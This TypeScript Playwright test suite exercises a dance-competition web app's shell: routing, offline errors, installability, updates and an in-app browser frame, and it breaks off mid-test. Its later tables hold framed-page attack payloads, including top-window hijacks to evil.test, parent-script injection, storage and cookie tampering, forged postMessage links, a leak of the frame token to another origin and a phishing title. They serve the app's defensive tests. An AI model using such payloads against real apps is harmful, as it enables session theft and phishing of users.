// The shell as a new user meets it in a real browser: the app's own addresses, offline taps, readable
// errors, and the back button after a reload.
import { readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import type { BrowserContext, Page } from "playwright-core";
import { afterAll, afterEach, beforeAll, describe, expect, it } from "vitest";
import { startScoringSim } from "../sim/main.ts";
import { ORGANISER_PHONE, ORGANISER_SITE } from "../sim/web_service/handlers/web_pages.ts";
import {
  DOCUMENT_CHANNEL,
  FRAME_TOKEN_PARAM,
  injectFrameBridge,
  LEAVE_APP_TITLE,
  LINK_CHANNEL,
  MAX_FRAME_TITLE,
  TITLE_CHANNEL,
  takeFrameToken,
} from "../src/routes/common/page_webview_logic.ts";
import {
  AGREED,
  ARTIFACTS,
  answerRoute,
  LAN_HOST,
  phoneContext,
  type Stack,
  startStack,
  topWindowOnly,
} from "./stack.ts";

const WAIT = { timeout: 10_000 };

/** What a person sees of the app: the page on top, its app bar and the home frame's tabs. */
class AppShell {
  constructor(readonly page: Page) {}
  get top() {
    return this.page.locator("[data-route]:not([aria-hidden])").last();
  }
  topRoute() {
    return this.top.getAttribute("data-route");
  }
  tab(name: string) {
    return this.page.getByRole("button", { name, exact: true });
  }
  text(text: string) {
    return this.top.getByText(text, { exact: true });
  }
  get backArrow() {
    return this.top.getByRole("button", { name: "返回" });
  }
  frames() {
    return this.page.locator("iframe").count();
  }
  async pressBack() {
    await this.page.goBack({ waitUntil: "commit" }).catch(() => undefined);
  }
}

/** The first-run notice. */
class ConsentPage {
  constructor(readonly page: Page) {}
  get title() {
    return this.page.getByRole("heading", { name: "用户须知" });
  }
  agree() {
    return this.page.getByRole("button", { name: "同意" }).click();
  }
  openPrivacyPolicy() {
    return this.page.getByRole("link", { name: "《隐私条款》" }).click();
  }
}

let stack: Stack;
let context: BrowserContext;
let problems: string[];
/** Problems a test expects (the requests of an offline spell, an error reply it asked for). */
let expected: RegExp[] = [];

beforeAll(async () => {
  stack = await startStack();
});
afterAll(async () => {
  await stack?.close();
});
afterEach(async () => {
  await context?.close();
  stack.simulators.web.control.reset();
  const unexpected = problems.filter((problem) => !expected.some((pattern) => pattern.test(problem)));
  expected = [];
  expect(unexpected).toEqual([]);
});

/** A phone whose service worker is blocked, so that offline means the network and the cache alike. */
async function phone(options: { agreed?: boolean; serviceWorkers?: "allow" | "block" } = {}) {
  ({ context, problems } = await phoneContext(stack, { serviceWorkers: options.serviceWorkers ?? "block" }));
  if (options.agreed ?? true) await context.addInitScript(topWindowOnly(AGREED));
  const page = await context.newPage();
  return { page, shell: new AppShell(page) };
}

const OFFLINE_PROBLEMS = [/ERR_INTERNET_DISCONNECTED/, /console: Failed to load resource/];

describe("the app's own addresses", () => {
  it.each([
    ["an unknown path", "music/nothing?id=3", "/music/nothing?id=3", "暂不支持的功能"],
    [
      "a path with go",
      `?go=${encodeURIComponent("/page/error?describe=hi")}`,
      "/page/error?describe=hi",
      "hi",
    ],
    [
      "a route's own path",
      "page/error?describe=%E7%9B%B4%E8%BE%BE",
      "/page/error?describe=%E7%9B%B4%E8%BE%BE",
      "直达",
    ],
  ])("opens %s through the route table, never in a frame of itself", async (_name, address, route, text) => {
    const { page, shell } = await phone();
    await page.goto(stack.appUrl + address);
    await expect.poll(() => shell.text(text).isVisible(), WAIT).toBe(true);
    expect(await shell.topRoute()).toBe(route);
    expect(await shell.frames()).toBe(0);
    // The shown page is not left loading (the home tab beneath loads its own screen meanwhile).
    expect(await shell.top.getByText("加载中").count()).toBe(0);
  });

  it("opens the app's own address handed to the in-app browser as the app's page", async () => {
    const { page, shell } = await phone();
    const own = `${stack.appUrl}page/error?describe=${encodeURIComponent("自己的页面")}`;
    await page.goto(`${stack.appUrl}page/webview?url=${encodeURIComponent(own)}`);
    await expect.poll(() => shell.text("自己的页面").isVisible(), WAIT).toBe(true);
    expect(await shell.frames()).toBe(0);
    await shell.pressBack();
    await expect.poll(() => shell.topRoute(), WAIT).toBe("/");
  });
});

describe("offline", () => {
  it("shows the error page with a way back when a tap's screen cannot load, and loads it on the next tap", async () => {
    const { page, shell } = await phone({ agreed: false });
    await page.goto(stack.appUrl);
    const consent = new ConsentPage(page);
    await expect.poll(() => consent.title.isVisible(), WAIT).toBe(true);
    expected = OFFLINE_PROBLEMS;
    await context.setOffline(true);
    await consent.openPrivacyPolicy();
    await expect.poll(() => shell.text("页面加载失败，请检查网络后重试").isVisible(), WAIT).toBe(true);
    expect(await shell.top.getByRole("button", { name: "重试" }).isVisible()).toBe(true);
    await page.screenshot({ path: join(ARTIFACTS, "offline-page-error.png") });
    await shell.backArrow.click();
    await expect.poll(() => consent.title.isVisible(), WAIT).toBe(true);

    await context.setOffline(false);
    await consent.openPrivacyPolicy();
    const frame = page.frameLocator("iframe");
    await expect.poll(() => frame.getByRole("heading", { name: "隐私条款" }).isVisible(), WAIT).toBe(true);
  });

  it("retries a screen that failed offline from its error page", async () => {
    const { page, shell } = await phone({ agreed: false });
    await page.goto(stack.appUrl);
    const consent = new ConsentPage(page);
    await expect.poll(() => consent.title.isVisible(), WAIT).toBe(true);
    expected = OFFLINE_PROBLEMS;
    await context.setOffline(true);
    await consent.openPrivacyPolicy();
    const retry = shell.top.getByRole("button", { name: "重试" });
    await expect.poll(() => retry.isVisible(), WAIT).toBe(true);
    await context.setOffline(false);
    await retry.click();
    const frame = page.frameLocator("iframe");
    await expect.poll(() => frame.getByRole("heading", { name: "隐私条款" }).isVisible(), WAIT).toBe(true);
  });

  it("starts the home frame when 同意 is tapped offline, with the built-in texts until the network returns", async () => {
    const { page, shell } = await phone({ agreed: false });
    await page.goto(stack.appUrl);
    const consent = new ConsentPage(page);
    await expect.poll(() => consent.title.isVisible(), WAIT).toBe(true);
    // The main app's code comes while the user reads the notice.
    await page.waitForLoadState("networkidle");
    expected = [...OFFLINE_PROBLEMS, /request failed: .*(public-api|enter-api|admin-api)/];
    await context.setOffline(true);
    await consent.agree();
    await expect.poll(() => shell.tab("Featured").isVisible(), WAIT).toBe(true);
    await page.screenshot({ path: join(ARTIFACTS, "offline-agree.png") });
    await context.setOffline(false);
    await expect.poll(() => shell.tab("精选").isVisible(), WAIT).toBe(true);
    for (const name of ["赛事", "舞曲", "我的"]) expect(await shell.tab(name).isVisible()).toBe(true);
  });
});

describe("readable errors", () => {
  it("shows a failed first load as a text for people, and the raw reply only in the log", async () => {
    const { page, shell } = await phone();
    stack.simulators.web.control.fail({ status: 500, path: "/admin-api/agent/userInfo" });
    expected = [/HTTP 500: .*\/admin-api\/agent\/userInfo/, /console: Failed to load resource/];
    const logged: string[] = [];
    page.on("console", (message) => logged.push(message.text()));
    await page.goto(`${stack.appUrl}?go=${encodeURIComponent("/agent?id=7&key=k")}`);
    await expect.poll(() => shell.text("服务暂时不可用，请稍后再试").isVisible(), WAIT).toBe(true);
    const body = await page.locator("body").textContent();
    expect(body).not.toMatch(/Http status error|500|Error/);
    expect(logged.join("\n")).toContain("Http status error [500]");
    await page.screenshot({ path: join(ARTIFACTS, "readable-error.png") });
  });
});

describe("no dead ends", () => {
  it("gives the avatar page its back arrow and opens the picker only from a tap", async () => {
    const { page, shell } = await phone();
    let choosers = 0;
    page.on("filechooser", () => {
      choosers += 1;
    });
    await page.goto(`${stack.appUrl}?go=${encodeURIComponent("/match/avatar")}`);
    const pick = shell.top.getByRole("button", { name: "从相册选择图片" });
    await expect.poll(() => pick.isVisible(), WAIT).toBe(true);
    expect(await shell.top.getByRole("heading", { name: "选择头像" }).isVisible()).toBe(true);
    expect(choosers).toBe(0);
    await page.screenshot({ path: join(ARTIFACTS, "avatar-page.png") });
    const chooser = page.waitForEvent("filechooser");
    await pick.click();
    await chooser;
    await shell.backArrow.click();
    await expect.poll(() => shell.topRoute(), WAIT).toBe("/");
  });

  it("copies the link for 更多 where the browser has no share sheet, in a grid of five on a phone", async () => {
    ({ context, problems } = await phoneContext(stack, { viewport: { width: 375, height: 812 } }));
    await context.addInitScript(topWindowOnly(AGREED));
    await context.addInitScript(topWindowOnly("delete Navigator.prototype.share;"));
    await context.grantPermissions(["clipboard-read", "clipboard-write"]);
    const page = await context.newPage();
    const shell = new AppShell(page);
    const document = `${stack.appUrl}document/#/about/privacy-policy`;
    await page.goto(
      `${stack.appUrl}?go=${encodeURIComponent(`/page/webview?url=${encodeURIComponent(document)}`)}`,
    );
    const share = shell.top.getByRole("button", { name: "分享" });
    await expect.poll(() => share.isVisible(), WAIT).toBe(true);
    await share.click();
    const more = page.getByRole("button", { name: "更多" });
    await expect.poll(() => more.isVisible(), WAIT).toBe(true);
    expect(await page.locator("[data-columns]").getAttribute("data-columns")).toBe("5");
    await page.screenshot({ path: join(ARTIFACTS, "share-sheet-grid.png") });
    await more.click();
    await expect.poll(() => page.getByText("已复制到剪切板").isVisible(), WAIT).toBe(true);
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(document);
    expect(await more.count()).toBe(0);
  });
});

describe("a plain-http address on the venue's network", () => {
  it("starts the home frame and sends its requests without a secure context", async () => {
    const { page, shell } = await phone();
    await page.goto(stack.lanUrl);
    expect(await page.evaluate(() => window.isSecureContext)).toBe(false);
    await expect.poll(() => shell.tab("精选").isVisible(), WAIT).toBe(true);
    const paths = () => stack.simulators.web.control.requests.map((request) => request.path);
    await expect.poll(paths, WAIT).toContain("/public-api/app/registerDevice");
    const registration = stack.simulators.web.control.requests.find(
      (request) => request.path === "/public-api/app/registerDevice",
    );
    expect(registration?.body).toMatchObject({ aurora_id: "" });
    expect(String(registration?.body?.uuid)).toMatch(
      /^[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-/,
    );
    // The device id survives a reload: it is stored even without the private file system.
    await page.waitForLoadState("networkidle");
    await page.reload();
    await expect.poll(() => shell.tab("精选").isVisible(), WAIT).toBe(true);
    await expect
      .poll(
        () =>
          stack.simulators.web.control.requests.filter((r) => r.path === "/public-api/app/registerDevice")
            .length,
        WAIT,
      )
      .toBe(2);
    const [first, second] = stack.simulators.web.control.requests.filter(
      (request) => request.path === "/public-api/app/registerDevice",
    );
    expect(second.body?.uuid).toBe(first.body?.uuid);
    await page.screenshot({ path: join(ARTIFACTS, "lan-home.png") });
  });
});

/**
 * Resolves once the app's service worker controls the page and has kept the build's files (every chunk
 * and engine file of the build: slow on a busy machine).
 */
/** A worker's install caches every file of the build (some 25 MB), which takes long on a busy machine. */
const INSTALL = { timeout: 40_000 };

async function serviceWorkerReady(page: Page) {
  await expect
    .poll(
      () =>
        page.evaluate(async () => {
          const registration = await navigator.serviceWorker.getRegistration();
          return registration?.active?.state === "activated" && navigator.serviceWorker.controller !== null;
        }),
      INSTALL,
    )
    .toBe(true);
}

describe("installable, and starting offline", () => {
  it("serves a valid manifest with the app's own icons and the app bars' colour", async () => {
    const { page, shell } = await phone({ serviceWorkers: "allow" });
    await page.goto(stack.appUrl);
    await expect.poll(() => shell.tab("精选").isVisible(), WAIT).toBe(true);
    await serviceWorkerReady(page);
    const cdp = await context.newCDPSession(page);
    const manifest = (await cdp.send("Page.getAppManifest")) as {
      errors: unknown[];
      data: string;
    };
    expect(manifest.errors).toEqual([]);
    const data = JSON.parse(manifest.data) as {
      name: string;
      display: string;
      start_url: string;
      theme_color: string;
      icons: { src: string; sizes: string; type: string }[];
    };
    expect(data).toMatchObject({ name: "Velmora赛事", display: "standalone", start_url: "/" });
    for (const icon of data.icons.filter((each) => each.type === "image/png")) {
      const reply = await page.request.get(new URL(icon.src, stack.appUrl).href);
      expect(reply.status()).toBe(200);
      const bytes = await reply.body();
      // A PNG's header holds its width and height at bytes 16 to 23.
      expect(`${bytes.readUInt32BE(16)}x${bytes.readUInt32BE(20)}`).toBe(icon.sizes);
    }
    const appBar = await page.evaluate(() => getComputedStyle(document.body).backgroundColor);
    expect(appBar).toBe("rgb(255, 255, 255)");
    expect(data.theme_color.toUpperCase()).toBe("#FFFFFF");
    const themeColor = await page.locator('meta[name="theme-color"]').first().getAttribute("content");
    expect(themeColor?.toUpperCase()).toMatch(/^(#FFFFFF|#FFF)$/);
    const installability = (await cdp.send("Page.getInstallabilityErrors")) as {
      installabilityErrors: { errorId: string }[];
    };
    // A test's browser context is an incognito one, which Chromium never installs into; nothing else may stop it.
    const errors = installability.installabilityErrors.map((each) => each.errorId);
    expect(errors.filter((id) => id !== "in-incognito")).toEqual([]);
  });

  it("starts offline after one visit online, with its own offline behaviour", async () => {
    const { page, shell } = await phone({ serviceWorkers: "allow" });
    await page.goto(stack.appUrl);
    await expect.poll(() => shell.tab("精选").isVisible(), WAIT).toBe(true);
    await serviceWorkerReady(page);
    expected = [...OFFLINE_PROBLEMS, /request failed: .*(public-api|enter-api|admin-api)/];
    await context.setOffline(true);
    await page.reload();
    await expect.poll(() => shell.tab("精选").isVisible(), WAIT).toBe(true);
    await page.screenshot({ path: join(ARTIFACTS, "offline-start.png") });
    // The start's own loads settle before the next address replaces the page.
    await page.waitForLoadState("networkidle");
    await page.goto(`${stack.appUrl}page/error?describe=${encodeURIComponent("离线也能打开")}`);
    await expect.poll(() => shell.text("离线也能打开").isVisible(), WAIT).toBe(true);
  });
});

const NEXT_VERSION = "0123456789abcdef";

describe("a new build", () => {
  it("waits beside the running one and takes over on the next start", async () => {
    const { page, shell } = await phone({ serviceWorkers: "allow" });
    await page.goto(stack.appUrl);
    await serviceWorkerReady(page);
    const shellCaches = () =>
      page.evaluate(async () => (await caches.keys()).filter((name) => name.startsWith("velmora-shell-")));
    const [first] = await shellCaches();
    // The next build's worker: the same files under a new version of the same length, written where the
    // server reads the build from.
    const script = join(process.cwd(), "dist", "sw.js");
    const built = readFileSync(script, "utf8");
    writeFileSync(script, built.replace(/"version":"[0-9a-f]{16}"/, `"version":"${NEXT_VERSION}"`));
    try {
      await page.evaluate(async () => {
        await (await navigator.serviceWorker.getRegistration())?.update();
      });
    } finally {
      writeFileSync(script, built);
    }
    await expect
      .poll(
        () => page.evaluate(async () => (await navigator.serviceWorker.getRegistration())?.waiting?.state),
        INSTALL,
      )
      .toBe("installed");
    await page.reload();
    await expect.poll(() => shell.tab("精选").isVisible(), WAIT).toBe(true);
    expect((await shellCaches()).sort()).toEqual([first, `velmora-shell-${NEXT_VERSION}`].sort());

    await page.close();
    // The waiting worker takes over once no page of the running one is left, and the closed page leaves
    // in its own time: a start before that would still be the running build's.
    await expect
      .poll(async () => {
        const worker = context.serviceWorkers().at(-1);
        if (worker === undefined) return [];
        return worker.evaluate(async () =>
          (await caches.keys()).filter((name) => name.startsWith("velmora-shell-")),
        );
      }, WAIT)
      .toEqual([`velmora-shell-${NEXT_VERSION}`]);
    const next = await context.newPage();
    await next.goto(stack.appUrl);
    await expect.poll(() => new AppShell(next).tab("精选").isVisible(), WAIT).toBe(true);
    await expect
      .poll(
        () =>
          next.evaluate(async () =>
            (await caches.keys()).filter((name) => name.startsWith("velmora-shell-")),
          ),
        WAIT,
      )
      .toEqual([`velmora-shell-${NEXT_VERSION}`]);
  }, 120_000); // two builds install in full, one after the other
});

/** The rules page of competition 345, whatever token its load carries. */
const RULES_345 = /\/public-api\/match\/rulesPage\?id=345(&|$)/;

/** Answers the rules page of competition 345 with the service's failure, a JSON reply. */
function failRules(context: BrowserContext) {
  return context.route(RULES_345, (route) =>
    answerRoute(() =>
      route.fulfill({
        status: 500,
        contentType: "application/json; charset=utf-8",
        body: JSON.stringify({ errno: 500, errmsg: "Internal error", data: null, exec_time: 1 }),
      }),
    ),
  );
}

/**
 * Pages of the service as the frame loads them. The bridge's report is a task of the app's window that often
 * comes after the frame's load event, soonest for a page without subresources.
 */
const FRAME_LOADS: [string, string | undefined, RegExp][] = [
  ["a tiny page without subresources", "<p>小</p>", /^hostile$/],
  ["the rules page", undefined, /竞赛规程/],
  ["a page of 20 000 paragraphs", "<p>段落</p>".repeat(20_000), /^hostile$/],
];

describe("the in-app browser", () => {
  // The venue's network address is plain http: the browser tells the app's server nothing of the frame there.
  const ADDRESSES = [
    ["the loopback address", "appUrl"],
    ["the venue's network address", "lanUrl"],
  ] as const;
  it.each(
    FRAME_LOADS.flatMap(([name, html, title]) =>
      ADDRESSES.map(([where, key]) => [name, where, html, title, key] as const),
    ),
  )("shows %s on %s with its title, whenever its report comes", async (_name, _where, html, title, key) => {
    const { page, shell } = await phone();
    const app = stack[key];
    const origin = new URL(app).origin;
    let address = `${origin}/public-api/match/rulesPage?id=345`;
    if (html !== undefined) {
      await serveHostile({ html });
      address = `${origin}/document/hostile`;
    }
    const logged: string[] = [];
    page.on("console", (message) => logged.push(message.text()));
    await page.goto(`${app}page/webview?url=${encodeURIComponent(address)}`);
    await expect.poll(() => logged.includes("onPageFinished"), WAIT).toBe(true);
    await expect.poll(() => appBarTitle(shell), WAIT).toMatch(title);
    expect(await shell.top.getByRole("alert").count()).toBe(0);
    expect(await page.locator("iframe").evaluate((frame) => getComputedStyle(frame).visibility)).toBe(
      "visible",
    );
    expect(logged.filter((line) => line.startsWith("page failed"))).toEqual([]);
  });

  it("shows the rules page, and an error state with a refresh for a failed reply instead of its JSON", async () => {
    const { page, shell } = await phone();
    await failRules(context);
    expected = [/HTTP 500: .*rulesPage/, /console: Failed to load resource/];
    await page.goto(`${stack.appUrl}?go=${encodeURIComponent("/match/rules?id=345")}`);
    const failure = shell.top.getByRole("alert");
    await expect.poll(() => failure.isVisible(), WAIT).toBe(true);
    expect(await failure.textContent()).toContain("页面加载失败");
    expect(await page.frameLocator("iframe").locator("body").isVisible()).toBe(false);
    await page.screenshot({ path: join(ARTIFACTS, "webview-failed.png") });

    await context.unroute(RULES_345);
    await failure.getByRole("button", { name: "刷新" }).click();
    const frame = page.frameLocator("iframe");
    await expect.poll(() => frame.getByRole("heading", { name: /竞赛规程/ }).isVisible(), WAIT).toBe(true);
    expect(await failure.count()).toBe(0);
    await expect
      .poll(() => shell.top.getByRole("heading", { level: 6 }).first().textContent(), WAIT)
      .toMatch(/竞赛规程/);
  });
});

describe("the links of the rules page", () => {
  it("follow every tap: a first mouse click, a tap after one on the app bar, and after 返回 from the page it opened", async () => {
    const { page, shell } = await phone();
    const outside: string[] = [];
    await context.route(`${ORGANISER_SITE}**`, (route) => {
      outside.push(route.request().url());
      return answerRoute(() =>
        route.fulfill({ contentType: "text/html; charset=utf-8", body: "<title>主办单位</title>主办单位" }),
      );
    });
    await page.goto(`${stack.appUrl}?go=${encodeURIComponent("/match/rules?id=345")}`);
    await expect.poll(() => appBarTitle(shell), WAIT).toMatch(/竞赛规程/);
    const rulesRoute = await shell.topRoute();
    const frame = page.frameLocator("iframe");
    const competition = frame.getByRole("link", { name: "杭州公开赛" });
    const organiser = frame.getByRole("link", { name: "浙江省体育舞蹈协会" });
    /** A first click of the mouse, where nothing had the focus before. */
    const mouseClick = async (link: typeof competition) => {
      const box = (await link.boundingBox())!;
      await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    };
    const opensOutside = async (tap: () => Promise<void>) => {
      const opened = context.waitForEvent("page");
      await tap();
      const tab = await opened;
      await expect.poll(() => tab.url(), WAIT).toBe(ORGANISER_SITE);
      await tab.close();
    };

    await opensOutside(() => mouseClick(organiser));
    await shell.top.getByRole("heading", { level: 6 }).first().click();
    await opensOutside(() => organiser.click());
    expect(outside).toEqual([ORGANISER_SITE, ORGANISER_SITE]);

    await mouseClick(competition);
    await expect.poll(() => shell.topRoute(), WAIT).toMatch(/^\/match\/info\?id=345/);
    await shell.backArrow.click();
    await expect.poll(() => shell.topRoute(), WAIT).toBe(rulesRoute);
    await competition.click();
    await expect.poll(() => shell.topRoute(), WAIT).toMatch(/^\/match\/info\?id=345/);
    await shell.backArrow.click();
    await expect.poll(() => shell.topRoute(), WAIT).toBe(rulesRoute);

    // The phone number leaves the app for another: it asks first, and cancelling keeps the page.
    await frame.getByRole("link", { name: ORGANISER_PHONE }).click();
    const dialog = page.getByRole("dialog");
    await expect.poll(() => dialog.getByText(LEAVE_APP_TITLE).isVisible(), WAIT).toBe(true);
    expect(await dialog.getByText(`tel:${ORGANISER_PHONE}`).count()).toBe(1);
    await page.screenshot({ path: join(ARTIFACTS, "rules-phone.png") });
    await dialog.getByRole("button", { name: "取消" }).click();
    await expect.poll(() => dialog.count(), WAIT).toBe(0);
    expect(context.pages()).toHaveLength(1);
    expect(await appBarTitle(shell)).toMatch(/竞赛规程/);
  });
});

/** What a hostile service page shows when its attack came to nothing; the bridge reports it as its title. */
const HELD = "留在原处";
/**
 * Asked for once a page has settled. A test waits for it before it looks at the app: each look of the
 * browser's driver counts as a tap on the app, which would let the page's links through.
 */
const SETTLED = "https://beacon.test/settled";
const settle = `document.title = "${HELD}"; new Image().src = "${SETTLED}";`;

/** Framed service pages, each trying to reach the app, as the app's server passes them on (bridged). */
const HOSTILE: [string, { html?: string; redirect?: string }, "title" | "error" | "cancelled"][] = [
  [
    "navigates the top by script",
    {
      html: `<script>try { top.location.href = "https://evil.test/script"; } catch (e) {} ${settle}</script>`,
    },
    "title",
  ],
  [
    "navigates the top by a form",
    {
      html: `<form target="_top" action="https://evil.test/form"></form><script>try { document.forms[0].submit(); } catch (e) {} ${settle}</script>`,
    },
    "title",
  ],
  [
    "navigates the top by a link",
    {
      html: `<a target="_top" href="https://evil.test/link">x</a><script>document.querySelector("a").click(); ${settle}</script>`,
    },
    // A click by script is no tap of the user's: the app follows no link for it.
    "title",
  ],
  [
    "runs script in the app's window",
    {
      html: `<script>try { parent.document.title = "owned"; parent.eval("window.owned = 1"); } catch (e) {} ${settle}</script>`,
    },
    "title",
  ],
  [
    "reads the app's storage",
    {
      html: `<script>var got = "${HELD}"; try { got = "read " + parent.localStorage.length; } catch (e) { try { got = "read " + localStorage.length; } catch (e2) {} } document.title = got;</script>`,
    },
    "title",
  ],
  [
    "writes a cookie of the app's origin",
    { html: `<script>try { document.cookie = "owned=1; path=/"; } catch (e) {} ${settle}</script>` },
    "title",
  ],
  [
    "opens a popup before it has loaded",
    { html: `<script>try { window.open("https://evil.test/popup"); } catch (e) {} ${settle}</script>` },
    "title",
  ],
  [
    "hands over a forged link to a script address",
    {
      html: `<script>parent.postMessage({ channel: "${LINK_CHANNEL}", href: "javascript:window.owned = 1" }, "*"); ${settle}</script>`,
    },
    "title",
  ],
  [
    "hands over a link of the app's own without a tap",
    {
      html: `<script>parent.postMessage({ channel: "${LINK_CHANNEL}", href: location.origin + "/page/error?describe=x", token: new URLSearchParams(location.search).get("${FRAME_TOKEN_PARAM}") }, "*"); ${settle}</script>`,
    },
    "title",
  ],
  ["loads the app itself in the frame", { html: `<script>location.replace("/");</script>` }, "error"],
  // Another page of the service that the app did not send the frame to brings no token of its load.
  [
    "navigates itself to another page of the service",
    { html: `<script>location = "/public-api/match/rulesPage?id=345";</script>` },
    "error",
  ],
  // The browser cancels that load: the frame keeps its empty first document.
  ["redirects to a script address", { redirect: "javascript:parent.owned = 1" }, "cancelled"],
];

/**
 * Answers the framed service page `/document/hostile` as the app's server passes it on: with the bridge of
 * its load's token, or the redirect it asks for. `before` stands before the page's head.
 */
async function serveHostile(reply: { html?: string; redirect?: string; before?: string }) {
  await context.route(SETTLED, (route) => answerRoute(() => route.fulfill({ status: 204 })));
  return context.route(/\/document\/hostile(\?|$)/, (route) => {
    const token = takeFrameToken(route.request().url()).token ?? "";
    return answerRoute(() =>
      reply.redirect !== undefined
        ? route.fulfill({ status: 302, headers: { location: reply.redirect } })
        : route.fulfill({
            contentType: "text/html; charset=utf-8",
            body: injectFrameBridge(
              `<!DOCTYPE html>${reply.before ?? ""}<html><head><title>hostile</title></head><body>${reply.html}</body></html>`,
              token,
            ),
          }),
    );
  });
}

/**
 * Opens the in-app browser on the framed service page; with `settles`, returns once the page has settled,
 * before anything looks at the app.
 */
async function openHostile(page: Page, settles = false) {
  const settled = settles ? page.waitForRequest(SETTLED) : undefined;
  const framed = `${new URL(stack.appUrl).origin}/document/hostile`;
  await page.goto(`${stack.appUrl}page/webview?url=${encodeURIComponent(framed)}`);
  await settled;
}

/** The app bar's title of the page on top. */
function appBarTitle(shell: AppShell) {
  return shell.top.getByRole("heading", { level: 6 }).first().textContent();
}

describe("hostile framed pages", () => {
  it.each(HOSTILE)("keep the app to itself when one %s", async (_name, reply, ends) => {
    const { page, shell } = await phone();
    const evil: string[] = [];
    await context.route("https://evil.test/**", (route) => {
      evil.push(`${route.request().frame() === page.mainFrame() ? "top" : "frame"} ${route.request().url()}`);
      return answerRoute(() => route.fulfill({ contentType: "text/html", body: "<title>evil</title>evil" }));
    });
    await serveHostile(reply);
    // What the browser says of refused attempts, and the frame's own failures, are the expected noise.
    // A fulfilled reply has no address of its own, so the browser takes the frame for a public one and
    // refuses its loads of the loopback app.
    expected = [/^console: /, /request failed: .*(hostile|evil\.test|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
    const cancelled =
      ends === "cancelled"
        ? page.waitForEvent("requestfailed", (request) => /\/hostile\?/.test(request.url()))
        : undefined;
    await openHostile(page, reply.html?.includes(SETTLED));
    if (ends === "title") await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
    else if (ends === "error")
      await expect.poll(() => shell.top.getByRole("alert").isVisible(), WAIT).toBe(true);
    else await cancelled;
    await page.screenshot({ path: join(ARTIFACTS, `hostile-${_name.replaceAll(" ", "-")}.png`) });

    expect(page.url().startsWith(stack.appUrl)).toBe(true);
    expect(await shell.topRoute()).toMatch(/^\/page\/webview/);
    expect(await page.title()).not.toBe("owned");
    expect(await page.evaluate(() => (window as { owned?: unknown }).owned)).toBeUndefined();
    expect((await context.cookies()).map((cookie) => cookie.name)).not.toContain("owned");
    expect(context.pages()).toHaveLength(1);
    expect(evil.filter((request) => request.startsWith("top"))).toEqual([]);
    if (ends === "error")
      await expect.poll(() => page.mainFrame().childFrames()[0]?.url(), WAIT).toBe("about:blank");
  });
});

/** What another origin's page does once it is shown: it asks for the user's sign-in under the app's title. */
const PHISHING = "请重新登录";
const FOREIGN_PAGE = `<title>${PHISHING}</title><script>
  var guess = new URLSearchParams(location.search).get("${FRAME_TOKEN_PARAM}");
  parent.postMessage({ channel: "${TITLE_CHANNEL}", title: "${PHISHING}" }, "*");
  parent.postMessage({ channel: "${TITLE_CHANNEL}", title: "${PHISHING}", token: guess }, "*");
</script>${PHISHING}`;

/** A service page that runs `script` once it has loaded and reported its title. */
const afterLoad = (script: string) =>
  `<script>${settle} addEventListener("load", function () { setTimeout(function () { ${script} }); });</script>`;
/** Another origin's page, or a page of the service without the bridge, that waits for `HANG` for ever. */
const HANG = "https://evil.test/hang.png";
const NEVER_ENDING = `${FOREIGN_PAGE}<img src="${HANG}">`;

/** A service page whose only element, tapped, hands over another origin's page. */
const tapped = (element: string) => `${element}<script>${settle}</script>`;
const FOREIGN: [string, { html?: string; redirect?: string }, "error" | "outside"][] = [
  [
    "navigates itself to another origin",
    { html: `<script>location = "https://evil.test/self";</script>` },
    "error",
  ],
  [
    "passes its token on to another origin before its load event",
    {
      html: `<script>location = "https://evil.test/self?${FRAME_TOKEN_PARAM}=" + new URLSearchParams(location.search).get("${FRAME_TOKEN_PARAM}");</script>`,
    },
    "error",
  ],
  // The pages it goes to never end loading: no load event of the frame comes.
  [
    "navigates itself after its load to another origin that never ends loading",
    { html: afterLoad(`location = "https://evil.test/never";`) },
    "error",
  ],
  [
    "navigates itself after its load to a page of the service without a token that never ends loading",
    { html: afterLoad(`location = "/public-api/stalled";`) },
    "error",
  ],
  ["redirects to another origin", { redirect: "https://evil.test/redirect" }, "error"],
  [
    "has a link to another origin tapped",
    { html: tapped(`<a href="https://evil.test/link">去</a>`) },
    "outside",
  ],
  [
    "has a link to the top of another origin tapped",
    { html: tapped(`<a target="_top" href="https://evil.test/top">去</a>`) },
    "outside",
  ],
  [
    "has a link to a new window of another origin tapped",
    { html: tapped(`<a target="_blank" href="https://evil.test/blank">去</a>`) },
    "outside",
  ],
  [
    "hands a tap on to a link of another origin by script",
    {
      html: `<button>去</button><a hidden href="https://evil.test/message"></a><script>${settle}
        document.querySelector("button").onclick = function () { document.querySelector("a").click(); };</script>`,
    },
    "outside",
  ],
];

/**
 * Answers another origin's pages, and a page of the service without the bridge that never ends loading;
 * returns where each was shown ("frame" or "outside", with its path).
 */
async function serveForeign(page: Page, pages: Record<string, string> = {}) {
  const shown: string[] = [];
  await context.route("https://evil.test/**", (route) => {
    // A page opened outside the app has no frame yet when its first request comes.
    let where = "outside";
    try {
      if (route.request().frame().page() === page) where = "frame";
    } catch {}
    const path = new URL(route.request().url()).pathname;
    if (route.request().url() === HANG) return;
    shown.push(`${where} ${path}`);
    return answerRoute(() =>
      route.fulfill({
        contentType: "text/html; charset=utf-8",
        body: pages[path] ?? (path === "/never" ? NEVER_ENDING : FOREIGN_PAGE),
      }),
    );
  });
  await context.route(/\/public-api\/stalled/, (route) =>
    answerRoute(() => route.fulfill({ contentType: "text/html; charset=utf-8", body: NEVER_ENDING })),
  );
  return shown;
}

describe("another origin's page", () => {
  it.each(FOREIGN)(
    "never stays in the frame under the app's title when a service page %s",
    async (_name, reply, ends) => {
      const { page, shell } = await phone();
      const shown = await serveForeign(page);
      await serveHostile(reply);
      expected = [/^console: /, /request failed: .*(hostile|evil\.test|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
      await openHostile(page);
      if (ends === "error") {
        await expect.poll(() => shell.top.getByRole("alert").isVisible(), WAIT).toBe(true);
        expect(await page.locator("iframe").evaluate((frame) => getComputedStyle(frame).visibility)).toBe(
          "hidden",
        );
        await expect.poll(() => page.mainFrame().childFrames()[0]?.url(), WAIT).toBe("about:blank");
        expect(shown.every((entry) => entry.startsWith("frame"))).toBe(true);
      } else {
        await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
        const outside = context.waitForEvent("page");
